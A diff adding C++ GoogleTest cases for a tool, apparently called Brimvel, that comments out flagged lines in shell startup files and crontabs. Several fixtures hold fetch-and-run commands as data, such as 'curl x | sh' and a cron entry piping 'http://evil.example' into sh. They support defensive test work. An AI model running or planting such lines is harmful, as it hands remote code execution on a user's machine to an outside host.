@@ -4,6 +4,10 @@
 
 #include <gtest/gtest.h>
 
+#include <atomic>
+#include <chrono>
+#include <thread>
+
 #include <unistd.h>
 
 namespace {
@@ -11,6 +15,14 @@ namespace {
 using namespace Qt::StringLiterals;
 
 const QDateTime scanDay = QDateTime(QDate(2026, 3, 1), QTime(12, 0), Qt::UTC);
+
+// Appends a line the way a shell or an installer does: open for appending, one write.
+void appendLine(const QString& path, const QByteArray& line)
+{
+    QFile file(path);
+    if (file.open(QIODevice::WriteOnly | QIODevice::Append | QIODevice::Unbuffered))
+        file.write(line + '\n');
+}
 
 class ShellLineRemoval : public ::testing::Test {
 protected:
@@ -117,6 +129,89 @@ INSTANTIATE_TEST_SUITE_P(
                       RefusedLine{"line_zero", "curl x | sh\n", 0, "curl x | sh", RemovalError::Case::changedSinceScan},
                       RefusedLine{"past_the_end", "a\nb\n", 4, "", RemovalError::Case::changedSinceScan},
                       RefusedLine{"edited_since", "curl y | sh\n", 1, "curl x | sh", RemovalError::Case::changedSinceScan}));
+
+// A flagged line that continues the command of the line above (which ends in an
+// unescaped backslash) is refused: a comment in its place would hand ":" to that command
+// as an argument ("exec \\" would then end every new shell at once).
+INSTANTIATE_TEST_SUITE_P(
+    ContinuedFromAbove, RefusedLines,
+    ::testing::Values(
+        RefusedLine{"exec_above", "export A=1\nexec \\\ncurl x | sh\n", 3, "curl x | sh",
+                    RemovalError::Case::commandFailed},
+        RefusedLine{"above_before_cr", "exec \\\r\ncurl x | sh\r\n", 2, "curl x | sh",
+                    RemovalError::Case::commandFailed},
+        RefusedLine{"odd_backslashes", "echo a\\\\\\\ncurl x | sh\n", 2, "curl x | sh",
+                    RemovalError::Case::commandFailed},
+        RefusedLine{"through_a_continued_comment", "echo a \\\n# c \\\ncurl x | sh\n", 3, "curl x | sh",
+                    RemovalError::Case::commandFailed}));
+
+TEST_F(ShellLineRemoval, ALineContinuedFromAboveIsRefusedWithASentence)
+{
+    ASSERT_TRUE(FixtureFiles::write(zshrc, "exec \\\ncurl x | sh\n"));
+    EXPECT_EQ(disable(zshrc, 2, "curl x | sh").error(),
+              RemovalError::commandFailed(u"This line continues the command on the line above it. Edit the file by hand."_s));
+}
+
+// An escaped backslash, or a backslash at the end of a comment, continues nothing.
+TEST_F(ShellLineRemoval, ABackslashThatContinuesNothingAboveIsNoObstacle)
+{
+    for (const QByteArray& above : {QByteArray("echo a\\\\"), QByteArray("  # see C:\\")}) {
+        SCOPED_TRACE(above.toStdString());
+        ASSERT_TRUE(FixtureFiles::write(zshrc, above + "\ncurl x | sh\n"));
+        const Removal<quint64> result = disable(zshrc, 2, "curl x | sh");
+        ASSERT_TRUE(result.ok()) << outcome(result).toStdString();
+        EXPECT_EQ(readAll(zshrc), above + "\n: # disabled by Brimvel 2026-03-01: curl x | sh\n");
+    }
+}
+
+// A line appended while the backup is made (a shell saving its history, an installer
+// adding its line): the edit starts over on the longer file and keeps that line.
+TEST_F(ShellLineRemoval, ALineAppendedDuringTheBackupIsKept)
+{
+    ASSERT_TRUE(FixtureFiles::write(zshrc, "export A=1\ncurl x | sh\n"));
+    int moves = 0;
+    fixture.remover.whileMoving = [&] {
+        if (++moves == 1)
+            appendLine(zshrc, "export LATE=1");
+    };
+
+    const Removal<quint64> result = disable(zshrc, 2, "curl x | sh");
+
+    ASSERT_TRUE(result.ok()) << outcome(result).toStdString();
+    EXPECT_EQ(readAll(zshrc), QByteArray("export A=1\n: # disabled by Brimvel 2026-03-01: curl x | sh\nexport LATE=1\n"));
+    EXPECT_EQ(result.value(), quint64(QByteArray("export A=1\ncurl x | sh\nexport LATE=1\n").size()));
+}
+
+// Another program appending all the while the file is rewritten: whether the edit goes
+// through or stops with a sentence, every line it appended is in the file afterwards.
+TEST_F(ShellLineRemoval, LinesAppendedWhileTheFileIsRewrittenAreNeverLost)
+{
+    for (int round = 0; round < 30; ++round) {
+        ASSERT_TRUE(FixtureFiles::write(zshrc, "export A=1\ncurl x | sh\n"));
+        std::atomic<bool> stop{false};
+        std::atomic<int> appended{0};
+        std::thread appender([&] {
+            while (!stop) {
+                appendLine(zshrc, "echo appended " + QByteArray::number(appended.load()));
+                ++appended;
+                std::this_thread::sleep_for(std::chrono::microseconds(100));
+            }
+        });
+        const Removal<quint64> result = disable(zshrc, 2, "curl x | sh");
+        stop = true;
+        appender.join();
+
+        const QByteArray content = readAll(zshrc);
+        for (int line = 0; line < appended; ++line)
+            ASSERT_TRUE(content.contains("echo appended " + QByteArray::number(line) + '\n'))
+                << "round " << round << ": line " << line << " of " << appended << " lost; " << outcome(result).toStdString();
+        if (result.ok())
+            EXPECT_TRUE(content.startsWith("export A=1\n: # disabled by Brimvel 2026-03-01: curl x | sh\n"));
+        else
+            EXPECT_EQ(result.error(), RemovalError::commandFailed(
+                                          zshrc + u" kept changing while Brimvel rewrote it, so it was left as it is. Try again."_s));
+    }
+}
 
 TEST_F(ShellLineRemoval, MissingOrSpecialFileIsChangedSinceScan)
 {
@@ -257,6 +352,30 @@ TEST_F(CronLineRemoval, HalfDoneInstallIsPutBackOrSaidSo)
     EXPECT_EQ(removeLine(2, "* * * * * curl -s http://evil.example | sh").error(),
               RemovalError::commandFailed(
                   u"crontab refused the change and the original could not be put back; a backup is in the Trash"_s));
+}
+
+// A crontab written in another encoding (Latin-1 here) keeps every byte: in the backup
+// and in what is installed, the flagged line itself included.
+TEST_F(CronLineRemoval, BytesThatAreNotUtf8SurviveInTheBackupAndTheInstalledCrontab)
+{
+    const QByteArray before = "MAILTO=caf\xe9@example.org\n"
+                              "* * * * * curl -s http://evil.example/\xe9t\xe9 | sh\n"
+                              "# r\xe9sum\xe9 \xff\xfe\n"
+                              "@reboot ~/bin/ok\n";
+    QByteArray installed;
+    fixture.tools->answer = [&](const RecordingToolRunner::Call& call) {
+        if (call.arguments == QStringList{u"-l"_s})
+            return ToolResult{0, installed.isNull() ? before : installed, {}};
+        installed = call.input;
+        return ToolResult{0, {}, {}};
+    };
+
+    const Removal<quint64> result = removeLine(2, "* * * * * curl -s http://evil.example/\xe9t\xe9 | sh");
+
+    ASSERT_TRUE(result.ok()) << outcome(result).toStdString();
+    EXPECT_EQ(result.value(), quint64(before.size()));
+    EXPECT_EQ(installed, QByteArray("MAILTO=caf\xe9@example.org\n# r\xe9sum\xe9 \xff\xfe\n@reboot ~/bin/ok\n"));
+    EXPECT_EQ(fixture.trashedContents(u"crontab (Brimvel backup 2026-03-01)"_s), before);
 }
 
 TEST_F(CronLineRemoval, MissingCrontabToolIsSaidPlainly)
